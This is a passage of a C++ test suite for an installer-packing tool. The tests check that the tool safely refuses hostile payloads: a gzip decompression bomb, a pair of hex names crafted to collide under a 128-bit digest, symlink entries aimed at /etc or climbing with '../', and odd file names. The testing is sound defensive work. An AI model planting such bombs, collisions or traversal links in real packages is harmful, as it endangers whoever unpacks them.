    EXPECT_EQ(names(dir), row.sign ? "inst\ninst.minisig\n" : "inst\n") << "a temporary file was left beside OUT";
    if (status == zvtest::exitStatus(0)) {
      RunResult c = row.sign ? mk({"--check", "--key", kSigningPub, out}) : mk({"--check", out});
      EXPECT_EQ(c.exitCode(), 0) << c.err;
    } else {
      EXPECT_EQ(readFile(out), "the old installer\n");
      if (row.sign) {
        EXPECT_EQ(readFile(out + ".minisig"), "the old signature\n");
      }
    }
    fs::remove_all(dir);
  }
}

// --- A payload that unpacks past its recorded length ---

class MkinstallerHostileBomb : public ::testing::Test {
 protected:
  void SetUp() override {
    // 64 MiB of zeros in some 64 KiB, recorded as unpacking to 1000 bytes.
    const std::string gz = tmp_ / "zeros.gz";
    {
      std::string zeros(size_t{64} << 20, '\0');
      writeFile(gz, gzip(zeros));
    }
    const std::string clean = tmp_ / "clean";
    put(clean, "zv", "#!/bin/sh\n", 0755);
    inst_ = tmp_ / "bomb.inst";
    zvtest::makeImageWithBallLength(tmp_, clean, inst_, gz, 1000);
    if (HasFatalFailure()) return;
    ASSERT_EQ(zvtest::readRecord(inst_).kvapball.length, 1000u);
  }
  TempDir tmp_;
  std::string inst_;
};

TEST_F(MkinstallerHostileBomb, ReadersStopAtTheRecordedLength) {
  const std::string damaged = "mkinstaller: " + inst_ +
                              " is damaged: its payload does not unpack (it unpacks to more than the "
                              "recorded 1000 bytes): fetch it again";
  const std::string dir = tmp_ / "x";
  for (const char *cmd : {"--check", "--list", "--extract"}) {
    SCOPED_TRACE(cmd);
    std::vector<std::string> args{cmd, inst_};
    const bool extract = std::string(cmd) == "--extract";
    if (extract) args.push_back(dir);
    const auto start = std::chrono::steady_clock::now();
    RunResult r = mk(args);
    const double took = std::chrono::duration<double>(std::chrono::steady_clock::now() - start).count();
    EXPECT_LT(took, 2.0);
    EXPECT_EQ(r.exitCode(), 1);
    EXPECT_EQ(r.err, damaged + (extract ? "; what was unpacked before is left in " + dir : "") + "\n");
  }
  EXPECT_EQ(names(dir), "");
}

TEST_F(MkinstallerHostileBomb, InstallerRefusesItAndLeavesOnlyItsDirectory) {
  std::string tmpdir;
  const std::string dest = tmp_ / "dest";
  const auto start = std::chrono::steady_clock::now();
  RunResult r = install(tmp_, {inst_, dest}, &tmpdir);
  const double took = std::chrono::duration<double>(std::chrono::steady_clock::now() - start).count();
  EXPECT_LT(took, 2.0);
  EXPECT_EQ(r.exitCode(), 1);
  const std::string t = zvtest::unpackDir(r.err);
  ASSERT_FALSE(t.empty()) << r.err;
  EXPECT_EQ(zvtest::maskKiB(r.err),
            zvtest::firstLine(r.err) +
                "installer: this installer file is damaged: its embedded kvapball does not unpack (it "
                "unpacks to more than was recorded).\nFetch the installer again; nothing was installed.\n" +
                zvtest::leftLine(t));
  EXPECT_EQ(names(tmpdir), fs::path(t).filename().string() + "\n");
  // What it unpacked of the payload stops at the recorded length.
  if (fs::exists(t + "/kvapball")) {
    EXPECT_LE(fs::file_size(t + "/kvapball"), 1000u);
  }
  EXPECT_FALSE(fs::exists(dest));
}

// --- A link list over 1 MiB ---

TEST(MkinstallerHostileList, EveryLineOfALongLinkListIsShown) {
  TempDir tmp;
  const std::string t = tmp / "tree";
  put(t, "zv", "#!/bin/sh\n", 0755);
  put(t, "bin/tool", "tool\n", 0755);
  std::string list, want;
  for (int i = 0; i < 40000; i++) {
    char line[64];
    snprintf(line, sizeof line, "bin/link%06d", i);
    list += std::string("zvtool-target-name-xx|") + line + "\n";
    want += std::string("symlink zorvane/") + line + " -> zvtool-target-name-xx\n";
  }
  ASSERT_GT(list.size(), size_t{1} << 20);
  put(t, "symlinks", list, 0644);
  const std::string inst = tmp / "inst";
  zvtest::makeImage(t, inst);
  if (HasFatalFailure()) return;
  const auto start = std::chrono::steady_clock::now();
  RunResult r = mk({"--list", inst});
  const double took = std::chrono::duration<double>(std::chrono::steady_clock::now() - start).count();
  EXPECT_EQ(r.exitCode(), 0);
  EXPECT_EQ(r.err, "");
  // Packing it takes a fraction of a second; reading it back must not take
  // the square of its lines.
  EXPECT_LT(took, 2.0) << "--list took " << took << " s";
  std::string shown;
  for (size_t at = 0; at < r.out.size();) {
    size_t nl = r.out.find('\n', at);
    nl = nl == std::string::npos ? r.out.size() : nl + 1;
    if (r.out.compare(at, 8, "symlink ") == 0) shown += r.out.substr(at, nl - at);
    at = nl;
  }
  EXPECT_TRUE(shown == want) << "the symlink lines differ: " << shown.size() << " bytes shown, "
                             << want.size() << " wanted";

  const auto checkStart = std::chrono::steady_clock::now();
  RunResult c = mk({"--check", inst});
  const double checkTook = std::chrono::duration<double>(std::chrono::steady_clock::now() - checkStart).count();
  EXPECT_EQ(c.exitCode(), 0) << c.err;
  EXPECT_LT(checkTook, 2.0) << "--check took " << checkTook << " s";
}

// --- The installer started through the dynamic loader ---

TEST(MkinstallerHostileLoader, InstallsAndNamesItsOwnFile) {
  const std::string loader = "/lib64/ld-linux-x86-64.so.2";
  if (!fs::exists(loader)) GTEST_SKIP() << loader << " is missing";
  TempDir tmp;
  const std::string t = cleanTree(tmp);
  const std::string inst = tmp / "inst";
  zvtest::makeImage(t, inst);
  if (HasFatalFailure()) return;

  std::string tmpdir;
  const std::string dest = tmp / "dest";
  RunResult good = install(tmp, {loader, inst, dest}, &tmpdir);
  EXPECT_EQ(good.exitCode(), 0) << good.err;
  EXPECT_EQ(names(tmpdir), "");
  EXPECT_EQ(readFile(dest + "/lib/data"), "some data\n");
  EXPECT_EQ(readFile(dest + "/zv"), productZv());

  const std::string image = readFile(inst);
  const zv_image_record rec = zvtest::readRecord(inst);
  for (uint64_t cut : {rec.kvapball.offset + 10, static_cast<uint64_t>(image.size()) - 1}) {
    SCOPED_TRACE("cut at " + std::to_string(cut));
    const std::string p = tmp / "cut";
    writeFile(p, image.substr(0, cut), 0755);
    const std::string d = tmp / "dest-cut";
    RunResult r = install(tmp, {loader, p, d}, &tmpdir);
    EXPECT_EQ(r.exitCode(), 1);
    EXPECT_EQ(r.err, "installer: " + fs::canonical(p).string() + " is incomplete (" + std::to_string(cut) +
                         " bytes; its end is missing): fetch it again\n");
    EXPECT_EQ(names(tmpdir), "");
    EXPECT_FALSE(fs::exists(d));
  }
}

// --- The depfile ---

bool plainPath(const std::string &s) { return s.find_first_of(" \t#\\:$\n\r") == std::string::npos; }

TEST(MkinstallerHostileDepfile, ColonsEscapedAndModeFromTheUmask) {
  TempDir tmp;
  ASSERT_TRUE(plainPath(tmp.path())) << "the expected depfile is written for a plain directory name";
  const std::string t = tmp / "my:tree";
  put(t, "zv", "#!/bin/sh\n", 0755);
  put(t, "a:b", "colon\n", 0644);
  put(t, "sub/c:d", "colon below\n", 0644);
  const std::string stub = tmp / "stub", kvap = tmp / "kvap";
  fs::copy_file(zvtest::binPath("installer-stub"), stub);
  fs::copy_file(zvtest::binPath("kvap"), kvap);
  const std::string te = tmp / "my\\:tree";
  struct Row {
    const char *umask;
    mode_t mode;
    bool before;  // an older depfile of mode 0600 is replaced
  } rows[] = {{"022", 0644, false}, {"027", 0640, false}, {"077", 0600, false}, {"000", 0666, false},
              {"022", 0644, true}};
  int n = 0;
  for (const Row &row : rows) {
    SCOPED_TRACE(std::string("umask ") + row.umask + (row.before ? ", over an older depfile" : ""));
    const std::string dir = tmp / ("out" + std::to_string(n++));
    fs::create_directories(dir);
    const std::string out = dir + "/inst", dep = dir + "/inst.d";
    if (row.before) writeFile(dep, "older\n", 0600);
    RunResult r = zvtest::run({"/bin/sh", "-c", std::string("umask ") + row.umask + "; exec \"$0\" \"$@\"",
                               zvtest::mkinstaller(), "-q", "--stub", stub, "--kvap", kvap, "--depfile", dep, t,
                               out});
    ASSERT_EQ(r.exitCode(), 0) << r.err;
    EXPECT_EQ(r.err, "");
    EXPECT_EQ(readFile(dep), out + ": \\\n  " + stub + " \\\n  " + kvap + " \\\n  " + te + " \\\n  " + te +
                                 "/a\\:b \\\n  " + te + "/sub \\\n  " + te + "/sub/c\\:d \\\n  " + te + "/zv\n");
    EXPECT_EQ(modeOf(dep), row.mode);
    EXPECT_EQ(names(dir), "inst\ninst.d\n");
  }

  // make reads each name with a colon as one prerequisite: up to date now,
  // out of date once such a file is newer than OUT.
  const char *make = "/usr/bin/make";
  if (access(make, X_OK) != 0) {
    std::printf("make is not installed: the depfile is not read by it\n");
    return;
  }
  const std::string dir = tmp / "out0";
  writeFile(dir + "/Makefile", dir + "/inst:\n\t@:\ninclude " + dir + "/inst.d\n");
  RunOptions o;
  o.cwd = dir;
  RunResult fresh = zvtest::run({make, "-q", dir + "/inst"}, o);
  EXPECT_EQ(fresh.exitCode(), 0) << fresh.out << fresh.err;
  const timespec later[2] = {{time(nullptr) + 100, 0}, {time(nullptr) + 100, 0}};
  ASSERT_EQ(utimensat(AT_FDCWD, (t + "/sub/c:d").c_str(), later, 0), 0);
  RunResult stale = zvtest::run({make, "-q", dir + "/inst"}, o);
  EXPECT_EQ(stale.exitCode(), 1) << stale.out << stale.err;
}

// A name with a line break cannot be written for make: the installer is
// written, the depfile is not, and an older one stays as it was.
TEST(MkinstallerHostileDepfile, ANameWithANewlineIsRefused) {
  TempDir tmp;
  const std::string t = tmp / "tree";
  put(t, "zv", "#!/bin/sh\n", 0755);
  put(t, "new\nline", "x\n", 0644);
  const std::string dir = tmp / "out";
  fs::create_directories(dir);
  const std::string out = dir + "/inst", dep = dir + "/inst.d";
  writeFile(dep, "older\n", 0644);
  RunResult r = mk({"-q", "--depfile", dep, t, out});
  EXPECT_EQ(r.exitCode(), 1);
  EXPECT_EQ(r.err, "mkinstaller: " + t +
                       "/new\\x0aline: a name with a line break cannot be written to a depfile; the "
                       "installer was written, the depfile not\n");
  EXPECT_EQ(readFile(dep), "older\n");
  EXPECT_EQ(names(dir), "inst\ninst.d\n");
  RunResult c = mk({"--check", out});
  EXPECT_EQ(c.exitCode(), 0) << c.err;
}

// --- A refused name is shown escaped once ---

TEST(MkinstallerHostileNames, ARefusedNameIsEscapedOnce) {
  const std::string kindFix =
      "remove it: the payload carries only files, directories and symbolic links; have zv install "
      "make it if the product needs it";
  struct Row {
    const char *what;
    std::string name, shown;
  } rows[] = {
      {"a newline", "fi\nfo", "fi\\x0afo"},
      {"a tab", "fi\tfo", "fi\\x09fo"},
      {"a backslash", "fi\\fo", "fi\\\\fo"},
  };
  for (const Row &row : rows) {
    SCOPED_TRACE(row.what);
    TempDir tmp;
    const std::string t = tmp / "tree";
    put(t, "zv", "#!/bin/sh\n", 0755);
    ASSERT_EQ(mkfifo((t + "/" + row.name).c_str(), 0644), 0);
    const std::string dir = tmp / "out";
    fs::create_directories(dir);
    RunResult r = mk({"-q", t, dir + "/inst"});
    EXPECT_EQ(r.exitCode(), 1);
    EXPECT_EQ(r.err, "mkinstaller: " + t + "/" + row.shown + ": FIFO: " + kindFix + "\nmkinstaller: 1 entry of " +
                         t + " cannot be carried by an installer; nothing was written\n");
    EXPECT_EQ(names(dir), "");
  }
}

}  // namespace

// --- Inspection answers what the installer does ---

// The links --list shows as made, path (below zorvane/) to target.
std::map<std::string, std::string> listedLinks(const std::string &out) {
  std::map<std::string, std::string> links;
  std::istringstream in(out);
  for (std::string line; std::getline(in, line);) {
    const std::string head = "symlink zorvane/";
    if (line.compare(0, head.size(), head) != 0) continue;
    size_t arrow = line.find(" -> ");
    links[line.substr(head.size(), arrow - head.size())] = line.substr(arrow + 4);
  }
  return links;
}

// Two 24-byte names that a fixed, unkeyed 128-bit digest of names can be
// made to confuse (they were found against such a function in minutes):
// inspection must not take one for the other.
std::string unhex(const char *hex) {
  std::string s;
  for (; hex[0] != '\0' && hex[1] != '\0'; hex += 2) s += static_cast<char>(std::stoi(std::string(hex, 2), nullptr, 16));
  return s;
}
const std::string kTwinA = unhex("dac5d8e8f2fafeffbf81c1c1c1c1c1c1b8d4fbdaafee1773");
const std::string kTwinB = unhex("d5dec3c4ce99c3fb9380c1c1c1c1c1c114aa4198bbabc76d");

// A table of payloads and link lists, each installed for real: --check
// and --list give the same status; --check says ok only when the installer
// installs and makes every line's link, and names the payload whenever the
// installer refuses it; the links --list shows as made are the links the
// install made. The one payload --check refuses that installs is a name
// given twice with the same bytes (the unpacker compares the second copy
// with the first), which mkinstaller never writes.
TEST(MkinstallerHostileInspect, CheckAndListAgreeWithAnInstall) {
  const std::string zv = kvapwrite::file("zorvane/zv", productZv(), true, 0755);
  const std::string data = kvapwrite::file("zorvane/lib/data", "d\n", true, 0644);
  auto list = [](const std::string &text) { return kvapwrite::file("zorvane/symlinks", text, true, 0644); };
  struct Row {
    const char *what;
    std::vector<std::string> entries;
    bool ok;        // --check's answer
    bool installs;  // the installer's
  } rows[] = {
      {"a clean payload", {data, zv}, true, true},
      {"zv named zorvane/./zv", {data, kvapwrite::file("zorvane/./zv", productZv(), true, 0755)}, true, true},
      {"empty components", {kvapwrite::file("zorvane//lib//data", "d\n", true, 0644), zv}, true, true},
      {"a name given twice, the same bytes", {data, data, zv}, false, true},
      {"a name given twice, other bytes", {data, kvapwrite::file("zorvane/lib/data", "e\n", true, 0644), zv}, false, false},
      {"a file below a file", {data, kvapwrite::file("zorvane/lib/data/x", "x\n", true, 0644), zv}, false, false},
      {"a file where a directory is", {data, kvapwrite::file("zorvane/lib", "x\n", true, 0644), zv}, false, false},
      {"zorvane itself a file", {kvapwrite::file("zorvane", "x\n", true, 0644), zv}, false, false},
      {"zorvane/. a file", {zv, kvapwrite::file("zorvane/.", "x\n", true, 0644)}, false, false},
      {"a sound link list", {data, list("x|lib/l\ny|./top\nz|lib//m\r\n"), zv}, true, true},
      {"sub|gnu then /etc|gnu", {data, list("sub|gnu\n/etc|gnu\n"), zv}, false, true},
      {"a 256-byte link name", {data, list("x|" + std::string(256, 'n') + "\n"), zv}, false, true},
      {"a 255-byte link name", {data, list("x|lib/" + std::string(255, 'n') + "\n"), zv}, true, true},
      {"a link over a file of the payload", {data, list("x|lib/data\n"), zv}, false, true},
      {"a link below a file of the payload", {data, list("x|zv/l\n"), zv}, false, true},
      {"a link through an earlier link", {data, list("lib|l\nx|l/m\n"), zv}, false, true},
      {"a directory missing", {data, list("x|nodir/l\n"), zv}, false, true},
      {"the list ends at a line without |", {data, list("x|a\nend\n/etc|b/../../c\n"), zv}, true, true},
      {"a long line in pieces", {data, list("x|lib/" + std::string(2100, 'q') + "\n"), zv}, false, true},
      {"an empty target", {data, list("|lib/l\n"), zv}, false, true},
      {"zv a hard link to a file that can be run",
       {kvapwrite::file("zorvane/bin/azv", productZv(), true, 0755), kvapwrite::hardlink("zorvane/zv", "zorvane/bin/azv", true, 0755)},
       true, true},
      {"zv a hard link to a file that cannot be run",
       {kvapwrite::file("zorvane/bin/azv", productZv(), true, 0644), kvapwrite::hardlink("zorvane/zv", "zorvane/bin/azv", true, 0644)},
       false, false},
      {"a hard link to a name not in the payload", {data, kvapwrite::hardlink("zorvane/lib/h", "zorvane/lib/none", true, 0644), zv},
       false, false},
      {"a list named through dot components", {data, kvapwrite::file("zorvane/./symlinks", "x|k\n", true, 0644), zv}, true, true},
      {"the list a hard link to a file of links", {data, kvapwrite::file("zorvane/lib/links", "x|lib/l\n", true, 0644),
                                                  kvapwrite::hardlink("zorvane/symlinks", "zorvane/lib/links", true, 0644), zv},
       true, true},
      {"the list a hard link to a file of bad links", {data, kvapwrite::file("zorvane/lib/links", "x|nodir/l\ny|lib/m\n", true, 0644),
                                                      kvapwrite::hardlink("zorvane/symlinks", "zorvane/lib/links", true, 0644), zv},
       false, true},
      // Only root's install reads it (the stand-in zv copies the tree with
      // cp): an ordinary user's install fails, as --check warns.
      {"a list its owner cannot read", {data, kvapwrite::file("zorvane/symlinks", "x|lib/l\n", true, 0200), zv}, false,
       geteuid() == 0},
      {"two names crafted to one digest", {zv, kvapwrite::file("zorvane/" + kTwinA, "a\n", true, 0644),
                                            kvapwrite::file("zorvane/" + kTwinB, "b\n", true, 0644)},
       true, true},
      {"a hard link to the crafted twin of a file", {zv, kvapwrite::file("zorvane/" + kTwinA, "a\n", true, 0644),
                                                     kvapwrite::hardlink("zorvane/h", "zorvane/" + kTwinB, true, 0644)},
       false, false},
      {"a link in the crafted twin of a directory", {zv, kvapwrite::file("zorvane/" + kTwinA + "/x", "a\n", true, 0644),
                                                     list("t|" + kTwinB + "/l\n")},
       false, true},
  };
  for (const Row &row : rows) {
    SCOPED_TRACE(row.what);
    TempDir tmp;
    const std::string inst = tmp / "inst";
    craftInstaller(tmp, archive(row.entries), inst);
    if (HasFatalFailure()) return;
    RunResult check = mk({"--check", inst});
    RunResult listed = mk({"--list", inst});
    EXPECT_EQ(check.exitCode(), row.ok ? 0 : 1) << check.err;
    EXPECT_EQ(listed.exitCode(), check.exitCode()) << listed.err;
    std::string tmpdir;
    const std::string dest = tmp / "dest";
    RunResult in = install(tmp, {inst, dest}, &tmpdir);
    std::map<std::string, std::string> made;
    if (in.exitCode() == 0)
      for (const auto &[path, n] : zvtest::snapshot(dest))
        if (n.type == 'l') made[path] = n.data;
    size_t notMade = 0;
    for (size_t at = 0; (at = listed.out.find("(not made: ", at)) != std::string::npos; at++) notMade++;
    EXPECT_EQ(in.exitCode(), row.installs ? 0 : 1) << in.err;
    // ok: the installer installs and makes every line.
    if (check.exitCode() == 0) {
      EXPECT_TRUE(in.exitCode() == 0 && notMade == 0) << in.err;
    }
    if (in.exitCode() == 0) {
      EXPECT_EQ(listedLinks(listed.out), made) << listed.out;
    } else {
      EXPECT_EQ(check.exitCode(), 1) << "the installer failed: " << in.err;
    }
  }
}

// Root packs a link list its owner cannot read; the installer, run by
// that owner after the unpack, could not: refused before packing.
TEST(MkinstallerHostileInspect, RootDoesNotPackAListItsOwnerCannotRead) {
  if (geteuid() != 0) GTEST_SKIP() << "only root reads a file without its owner's read bit";
  TempDir tmp;
  const std::string t = tmp / "tree";
  put(t, "zv", productZv(), 0755);
  put(t, "lib/data", "d\n", 0644);
  put(t, "symlinks", "x|lib/l\n", 0200);
  const std::string dir = tmp / "out";
  fs::create_directories(dir);
  RunResult r = mk({t, dir + "/inst"});
  EXPECT_EQ(r.exitCode(), 1);
  EXPECT_EQ(r.err, "mkinstaller: " + t +
                       "/symlinks: not readable by its owner (mode 0200): the installer, run by anyone but root, "
                       "could not read the links: chmod u+r symlinks\nmkinstaller: 1 entry of " +
                       t + " cannot be carried by an installer; nothing was written\n");
  EXPECT_EQ(names(dir), "");
}

// Peak memory of `mkinstaller ARGS` in KiB, as GNU time reports it; the
// run's result in *r.
long peakKiB(const std::vector<std::string> &args, RunResult *r, const TempDir &tmp) {
  const std::string report = tmp / "time.out";
  std::vector<std::string> argv{"/usr/bin/time", "-f", "%M", "-o", report, zvtest::mkinstaller()};
  argv.insert(argv.end(), args.begin(), args.end());
  *r = zvtest::run(argv);
  // A failed run's report starts with a line saying so; the peak is last.
  std::string text = readFile(report);
  while (!text.empty() && text.back() == '\n') text.pop_back();
  size_t nl = text.rfind('\n');
  return std::stol(nl == std::string::npos ? text : text.substr(nl + 1));
}

// Crafted installers whose payload names many entries, long names, or a
// long link list: --check and --list hold digests, not names, and stay
// under 32 MiB, answering each time.
TEST(MkinstallerHostileInspect, MemoryStaysBounded) {
#ifdef __SANITIZE_ADDRESS__
  GTEST_SKIP() << "AddressSanitizer's shadow memory makes resident sizes meaningless";
#endif
  if (access("/usr/bin/time", X_OK) != 0) GTEST_SKIP() << "GNU time (/usr/bin/time) is not installed";
  const std::string zv = kvapwrite::file("zorvane/zv", productZv(), true, 0755);
  struct Row {
    const char *what;
    std::function<std::string()> payload;
    std::string fault;  // "" for an installer --check accepts
  } rows[] = {
      {"1,000,000 entries",
       [&] {
         std::string s = kvapwrite::header(true);
         char name[64];
         for (int d = 0; d < 1000; d++)
           for (int f = 0; f < 1000; f++) {
             snprintf(name, sizeof name, "zorvane/d%03d/f%03d", d, f);
             s += kvapwrite::file(name, "", true, 0644);
           }
         return s + zv + kvapwrite::end();
       },
       ""},
      {"150,000 names of 1,000 bytes",
       [&] {
         std::string s = kvapwrite::header(true);
         const std::string dir = "zorvane/" + std::string(980, 'd') + "/";
         char name[32];
         for (int f = 0; f < 150000; f++) {
           snprintf(name, sizeof name, "%06d", f);
           s += kvapwrite::file(dir + std::string(12, 'n') + name, "", true, 0644);
         }
         return s + zv + kvapwrite::end();
       },
       ""},
      {"a link list of 60 MB of short lines",
       [&] {
         std::string list;
         list.reserve(61u << 20);
         for (int i = 0; list.size() < (60u << 20); i++) list += "x|l" + std::to_string(i % 100000) + "\n";
         return kvapwrite::header(true) + kvapwrite::file("zorvane/symlinks", list, true, 0644) + zv + kvapwrite::end();
       },
       "its link list has a path the payload or an earlier line already has (line 100001: l0)"},
  };
  for (const Row &row : rows) {
    SCOPED_TRACE(row.what);
    TempDir tmp;
    const std::string inst = tmp / "inst";
    craftInstaller(tmp, row.payload(), inst);
    if (HasFatalFailure()) return;
    for (const char *form : {"--check", "--list"}) {
      SCOPED_TRACE(form);
      RunResult r;
      long kib = peakKiB({form, inst}, &r, tmp);
      EXPECT_LT(kib, 32 * 1024) << "peak " << kib << " KiB";
      if (row.fault.empty()) {
        EXPECT_EQ(r.exitCode(), 0) << r.err;
      } else {
        EXPECT_EQ(r.exitCode(), 1);
        EXPECT_EQ(r.err, "mkinstaller: " + inst + " is damaged: " + row.fault +
                             ", whose link the installer does not make: fetch it again\n");
      }
    }
  }
}

// --- mkkvap writes OUT the same way ---

// mkkvap -o interrupted while it packs, or stopped by the file-size limit,
// leaves OUT as it was and nothing beside it.
TEST(MkkvapOutput, SignalsAndAFileSizeLimitLeaveNothing) {
  TempDir tmp;
  // Many small files: the walk takes a second or so, the output grows all along.
  const std::string t = tmp / "tree";
  for (int d = 0; d < 40; d++)
    for (int f = 0; f < 1000; f++) {
      // Built by append: GCC 12 at -O3 warns falsely of the concatenation.
      std::string rel = "d";
      rel.append(std::to_string(d)).append("/f").append(std::to_string(f));
      put(t, rel, std::string(512, static_cast<char>('a' + f % 26)), 0644);
    }
  struct Row {
    const char *what;
    std::string shell;  // run before mkkvap
    int sig;            // sent once the pack has begun; 0: none
    int status;         // the raw wait status expected
    std::string err;    // "@O" for OUT
  } rows[] = {
      {"SIGINT", "", SIGINT, SIGINT, ""},
      {"SIGTERM", "", SIGTERM, SIGTERM, ""},
      {"SIGHUP", "", SIGHUP, SIGHUP, ""},
      {"SIGXCPU, as a CPU-time limit sends it", "", SIGXCPU, SIGXCPU, ""},
      {"a file-size limit", "ulimit -f 2000;", 0, zvtest::exitStatus(1), "mkkvap: write: File too large\n"},
  };
  int n = 0;
  for (const Row &row : rows) {
    SCOPED_TRACE(row.what);
    const std::string dir = tmp / ("out" + std::to_string(n++));
    fs::create_directories(dir);
    const std::string out = dir + "/inst";
    writeFile(out, "the old archive\n", 0644);
    Started p({"/bin/sh", "-c", "ulimit -c 0 && " + row.shell + " exec \"$0\" \"$@\"",
               zvtest::binPath("mkkvap"), "-m", "-o", out, t},
              tmp / "stdout", tmp / "stderr");
    ASSERT_TRUE(p.ok());
    if (row.sig != 0) {
      auto end = std::chrono::steady_clock::now() + std::chrono::seconds(30);
      while (temporaries(dir).empty() && p.running() && std::chrono::steady_clock::now() < end)
        std::this_thread::sleep_for(std::chrono::milliseconds(1));
      ASSERT_NE(temporaries(dir), "") << "the pack did not begin: " << readFile(tmp / "stderr");
      std::this_thread::sleep_for(std::chrono::milliseconds(50));
      ASSERT_TRUE(p.running()) << "the pack ended before the signal was sent";
      ASSERT_EQ(kill(p.pid(), row.sig), 0);
    }
    const int status = p.wait(120);
    ASSERT_NE(status, -1) << "mkkvap did not end";
    EXPECT_EQ(described(status), described(row.status));
    std::string err = row.err;
    if (size_t at = err.find("@O"); at != std::string::npos) err.replace(at, 2, out);
    EXPECT_EQ(readFile(tmp / "stderr"), err);
    EXPECT_EQ(names(dir), "inst\n") << "a temporary file was left beside OUT";
    EXPECT_EQ(readFile(out), "the old archive\n");
    fs::remove_all(dir);
  }
}

// An OUT that the archive or installer would carry is refused before
// anything is written: inside DIR or TREE by name, through a link, or
// (as root) through a bind mount of the tree or of one of its directories.
TEST(MkkvapOutput, OutInsideTheTreeIsRefused) {
  TempDir tmp;
  const std::string t = cleanTree(tmp);
  fs::create_directory_symlink(t, tmp / "via-link");
  struct Row {
    const char *what;
    std::string out;       // relative to tmp
    std::string mountAt;   // a bind mount of `mountOf` made there first ("": none)
    std::string mountOf;
  } rows[] = {
      {"by name", "tree/out", "", ""},
      {"below it", "tree/lib/out", "", ""},
      {"through a link", "via-link/out", "", ""},
      {"through a bind mount of the tree", "bound/out", "bound", "tree"},
      {"through a bind mount of a directory in it", "bound/out", "bound", "tree/lib"},
  };
  for (const Row &row : rows) {
    SCOPED_TRACE(row.what);
    std::string mounted;
    if (!row.mountAt.empty()) {
      if (geteuid() != 0) {
        std::cout << "skipped (" << row.what << "): a bind mount needs root\n";
        continue;
      }
      mounted = tmp / row.mountAt;
      fs::create_directories(mounted);
      RunResult m = zvtest::run({"/bin/mount", "--bind", tmp / row.mountOf, mounted});
      if (m.exitCode() != 0) {
        std::cout << "skipped (" << row.what << "): mount --bind refused: " << m.err;
        continue;
      }
    }
    const std::string out = tmp / row.out;
    const std::string before = names(t + "/lib");
    RunResult k = zvtest::run({zvtest::binPath("mkkvap"), "-o", out, t});
    RunResult i = mk({"-q", t, out});
    if (!mounted.empty()) zvtest::run({"/bin/umount", mounted});
    EXPECT_EQ(k.exitCode(), 1);
    EXPECT_NE(k.err.find("mkkvap: " + out + " lies inside " + t + ", which would then carry it"),
              std::string::npos)
        << k.err;
    EXPECT_EQ(i.exitCode(), 1);
    EXPECT_NE(i.err.find("mkinstaller: " + out + " lies inside the tree " + t), std::string::npos) << i.err;
    EXPECT_NE(i.err.find("write the installer elsewhere\n"), std::string::npos) << i.err;
    EXPECT_EQ(names(t + "/lib"), before) << "something was written in the tree";
    EXPECT_EQ(names(t), "lib\nzv\n");
  }
}

// --- A packer that explains itself ---

// Many refusals of one kind end with one line that counts them and says
// what to do; a kind met once has none.
TEST(MkinstallerHostileExplains, ManyRefusalsOfOneKindAreSummedUp) {
  TempDir tmp;
  const std::string t = cleanTree(tmp);
  for (int i = 0; i < 92; i++) fs::create_symlink("zv", t + "/l" + std::to_string(100 + i));
  ASSERT_EQ(mkfifo((t + "/fifo").c_str(), 0644), 0);
  RunResult r = mk({"-q", t, tmp / "inst"});
  EXPECT_EQ(r.exitCode(), 1);
  std::vector<std::string> lines;
  std::istringstream in(r.err);
  for (std::string line; std::getline(in, line);) lines.push_back(line);
  ASSERT_EQ(lines.size(), 1u + 92u + 2u) << r.err;
  EXPECT_EQ(lines[lines.size() - 2],
            "mkinstaller: 92 symbolic links: pack with -L to carry them in the symlinks list, or "
            "replace them with the files");
  EXPECT_EQ(lines.back(), "mkinstaller: 93 entries of " + t + " cannot be carried by an installer; nothing was written");
  EXPECT_FALSE(fs::exists(tmp / "inst"));
}

// A listing whose reader leaves early stops quietly, with status 0; a
// pack off a terminal says what it wrote in one line, which -q silences.
TEST(MkinstallerHostileExplains, QuietWhenTheReaderLeavesAndOneSummaryLine) {
  TempDir tmp;
  const std::string t = cleanTree(tmp);
  for (int i = 0; i < 3000; i++) put(t, "lib/f" + std::to_string(i), "x", 0644);
  const std::string inst = tmp / "inst";
  RunResult p = mk({t, inst});
  ASSERT_EQ(p.exitCode(), 0) << p.err;
  EXPECT_TRUE(zvtest::matchesWhole(p.err, "mkinstaller: wrote " + zvtest::regexLiteral(inst) +
                                               ": 3002 files, [0-9.]+ MiB packed into [0-9.]+ MiB\n"))
      << p.err;
  RunResult q = mk({"-q", t, inst});
  EXPECT_EQ(q.exitCode(), 0);
  EXPECT_EQ(q.err, "");
  // The listing's own status, through bash's PIPESTATUS.
  RunResult h2 = zvtest::run({"/bin/bash", "-c", "\"$0\" --list \"$1\" | head -1; exit \"${PIPESTATUS[0]}\"",
                              zvtest::mkinstaller(), inst});
  EXPECT_EQ(h2.exitCode(), 0) << h2.err;
  EXPECT_EQ(h2.err, "");
  EXPECT_EQ(h2.out.rfind("object kvap.exe: ", 0), 0u) << h2.out;
  EXPECT_EQ(std::count(h2.out.begin(), h2.out.end(), '\n'), 1);
}

// --- Hard links ---

// A file with four names: packed as copies with one warning saying what
// they cost, or with -H as hard-link entries that the installer's unpacker
// makes into one file of four names again (the tree it hands to zv
// install, kept by ZV_SAVE_INSTALL; the stand-in zv copies it with cp -p,
// which does not keep links).
TEST(MkinstallerHostileHardLinks, CopiesWithAWarningOrLinksWithH) {
  TempDir tmp;
  const std::string t = cleanTree(tmp);
  std::string noise(300000, '\0');
  std::mt19937_64 gen(5);
  for (size_t i = 0; i < noise.size(); i += 8) {
    uint64_t v = gen();
    memcpy(&noise[i], &v, 8);
  }
  put(t, "lib/big", noise, 0644);
  for (const char *n : {"lib/big2", "lib/big3", "big4"}) ASSERT_EQ(link((t + "/lib/big").c_str(), (t + "/" + n).c_str()), 0);
  struct Row {
    const char *what;
    std::vector<std::string> flags;
    std::string err;  // besides the summary line
    nlink_t links;    // of each installed name
  } rows[] = {
      {"copies", {}, "mkinstaller: warning: 3 extra names of files packed as copies, adding 0.9 MiB: pack with -H to carry them as hard links\n", 1},
      {"-H", {"-H"}, "", 4},
  };
  off_t sizes[2] = {};
  zv_image_record recs[2] = {};
  int n = 0;
  for (const Row &row : rows) {
    SCOPED_TRACE(row.what);
    const std::string inst = tmp / ("inst" + std::to_string(n));
    std::vector<std::string> args = row.flags;
    for (const std::string &a : {std::string("-q"), t, inst}) args.push_back(a);
    RunResult p = mk(args);
    ASSERT_EQ(p.exitCode(), 0) << p.err;
    EXPECT_EQ(p.err, row.err);
    recs[n] = zvtest::readRecord(inst);
